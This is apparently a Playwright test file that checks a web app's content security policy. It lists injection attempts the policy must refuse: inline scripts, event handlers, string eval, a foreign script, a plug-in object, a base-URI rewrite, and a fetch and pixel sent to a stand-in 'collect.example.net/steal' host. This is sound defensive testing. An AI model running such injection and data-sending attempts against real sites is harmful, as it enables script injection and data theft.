/*
 * Checks in a real browser what the start page's content security policy refuses and what it lets
 * through. A recorder installed before the page's own scripts gathers violation events in an array
 * on window, which the tests read back. A table of attempts drives one test each: the page loads
 * without a violation, the attempt runs inside it, the matching report is awaited, and a `ran`
 * flag on window must still be unset. The last test goes the other way: the two addresses from the
 * shared settings must load, while another path on the endpoint's host must not.
 */
import { Page, expect, test } from '@playwright/test';

import { sharedSettings } from '../src/app/shell/app-config.shared';
import { open, shown } from './support/app';

/**
 * Has to decode as a picture: the last test counts the picture host as let through only when the
 * image's load event fires.
 */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);

/** Collects every policy violation the document reports, from the first script on. */
async function recordViolations(page: Page): Promise<() => Promise<{ directive: string; blocked: string }[]>> {
  // An init script runs in a new document ahead of the page's own scripts, so this must be called
  // before the page is opened; violations raised during loading would otherwise go unseen.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { violations: typeof seen }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  // Hands out a reader instead of the array: page.evaluate returns a serialised copy of that
  // moment, so a caller has to ask again to see later reports.
  return () =>
    page.evaluate(() => (window as unknown as { violations: { directive: string; blocked: string }[] }).violations);
}

/**
 * `directive` must equal the reported effective directive exactly, while `blocked` is a pattern,
 * since a blocked URI may be a whole address or just a keyword such as `inline`.
 */
type Attempt = { name: string; directive: string; blocked: RegExp; run: (page: Page) => Promise<void> };

const ran = (page: Page) => page.evaluate(() => (window as unknown as { ran?: boolean }).ran === true);

/** What a page-injection flaw could try; each must be refused and reported. */
const attempts: Attempt[] = [
  {
    name: 'an inline script element',
    directive: 'script-src-elem',
    blocked: /^inline$/,
    run: (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = 'window.ran = true';
        document.body.append(script);
      }),
  },
  {
    name: 'an inline event handler',
    directive: 'script-src-attr',
    blocked: /^inline$/,
    run: (page) =>
      page.evaluate(() => {
        const picture = document.createElement('img');
        picture.setAttribute('onerror', 'window.ran = true');
        // A failed load is what would fire the handler, had the policy accepted it.
        picture.src = 'assets/no-such-picture.png';
        document.body.append(picture);
      }),
  },
  {
    name: 'a script from another host',
    directive: 'script-src-elem',
    blocked: /^https:\/\/cdn\.example\.net\//,
    run: (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.src = 'https://cdn.example.net/x.js';
        document.body.append(script);
      }),
  },
  {
    name: 'text run as code',
    directive: 'script-src',
    blocked: /^eval$/,
    run: (page) =>
      // A string timer runs later, as the page's own task (code the test evaluates directly is exempt).
      // eslint-disable-next-line @typescript-eslint/no-implied-eval -- the string is what the policy must block
      page.evaluate(() => void setTimeout('window.ran = true', 0)),
  },
  {
    name: 'a request to another host',
    directive: 'connect-src',
    blocked: /^https:\/\/collect\.example\.net\//,
    run: (page) =>
      page.evaluate(() =>
        fetch('https://collect.example.net/steal?x=1').then(
          () => {
            // An answer of any kind counts as a breach and sets the flag. The rejection that a
            // refusal causes is swallowed below, or page.evaluate would fail the test itself.
            (window as unknown as { ran: boolean }).ran = true;
          },
          () => undefined,
        ),
      ),
  },
  {
    name: 'a picture from another host',
    directive: 'img-src',
    blocked: /^https:\/\/collect\.example\.net\//,
    // Nothing here can set the flag, so for a picture the report alone is the evidence.
    run: (page) =>
      page.evaluate(() => {
        const picture = document.createElement('img');
        picture.src = 'https://collect.example.net/pixel.png';
        document.body.append(picture);
      }),
  },
  {
    name: 'a plug-in object',
    directive: 'object-src',
    blocked: /./,
    // The object points at one of the app's own files, whose full address depends on where the app
    // is served; the pattern above therefore takes any non-empty value.
    run: (page) =>
      page.evaluate(() => {
        const object = document.createElement('object');
        object.data = 'assets/icon/favicon.png';
        document.body.append(object);
      }),
  },
  {
    name: 'a base address elsewhere',
    directive: 'base-uri',
    blocked: /^https:\/\/collect\.example\.net\//,
    run: (page) =>
      // Only the first base element counts, so the attempt rewrites that one.
      page.evaluate(() => document.querySelector('base')!.setAttribute('href', 'https://collect.example.net/')),
  },
];

test.describe('the start page\u2019s content security policy', () => {
  // Whatever the policy lets through would reach these hosts; nothing must.
  test.beforeEach(async ({ page }) => {
    // The body sets the flag if it is run as a script, and the CORS header lets a cross-origin
    // fetch succeed, so a request that gets through is not mistaken for a blocked one.
    await page.route(/https:\/\/(cdn|collect)\.example\.net\//, (route) =>
      route.fulfill({
        body: 'window.ran = true',
        contentType: 'text/javascript',
        headers: { 'access-control-allow-origin': '*' },
      }),
    );
  });

  for (const attempt of attempts) {
    test(`refuses and reports ${attempt.name}`, async ({ page }) => {
      const violations = await recordViolations(page);
      await open(page, '/phone-number');
      await shown(page, 'app-phone-number');
      // A clean start is a precondition: a violation from the page's own loading could otherwise
      // satisfy the check on the attempt.
      expect(await violations()).toEqual([]);

      await attempt.run(page);
      // The violation event arrives as a later task, hence the poll. One matching entry is enough,
      // so further reports from the same attempt do no harm.
      await expect
        .poll(violations)
        .toContainEqual({ directive: attempt.directive, blocked: expect.stringMatching(attempt.blocked) });
      // The report comes as the attempt is refused, so nothing of it can run after.
      expect(await ran(page)).toBe(false);
    });
  }

  test('lets through the configured contact-link endpoint and picture host, and nothing else there', async ({
    page,
  }) => {
    const violations = await recordViolations(page);
    const endpoint = new URL(sharedSettings.contactLinkEndpoint);
    const pictures = new URL(sharedSettings.marketplaceLogoUrl);
    const CORS = { 'access-control-allow-origin': '*' };
    // The whole origin is stubbed, not just the endpoint's path, so the other path would get an
    // answer too; when its fetch fails, the policy is the cause.
    await page.route(endpoint.origin + '/**', (route) =>
      route.fulfill({ json: { link: 'https://chat.example.com/' }, headers: CORS }),
    );
    await page.route(pictures.origin + '/**', (route) => route.fulfill({ body: PNG, contentType: 'image/png' }));
    await open(page, '/phone-number');
    await shown(page, 'app-phone-number');

    const outcome = await page.evaluate(
      async ({ endpoint, picture, elsewhere }) => {
        const load = (src: string) =>
          new Promise<boolean>((resolve) => {
            const image = new Image();
            image.onload = () => resolve(true);
            image.onerror = () => resolve(false);
            image.src = src;
          });
        // `accept` is a CORS-safelisted header, so this cross-origin GET goes out without a
        // preflight.
        const fetched = async (url: string) =>
          fetch(url, { headers: { accept: 'application/json' } }).then(
            () => true,
            () => false,
          );
        return {
          endpoint: await fetched(endpoint + '?product_name=grubnik&source=x'),
          otherPathOnTheEndpointHost: await fetched(elsewhere),
          picture: await load(picture),
        };
      },
      { endpoint: endpoint.href, picture: pictures.href, elsewhere: endpoint.origin + '/v1/other' },
    );
    expect(outcome).toEqual({ endpoint: true, otherPathOnTheEndpointHost: false, picture: true });
    // One entry exactly: the refused path reports under connect-src, while the endpoint, the
    // picture and the page's own loading add nothing.
    expect((await violations()).map((v) => v.directive)).toEqual(['connect-src']);
  });
});
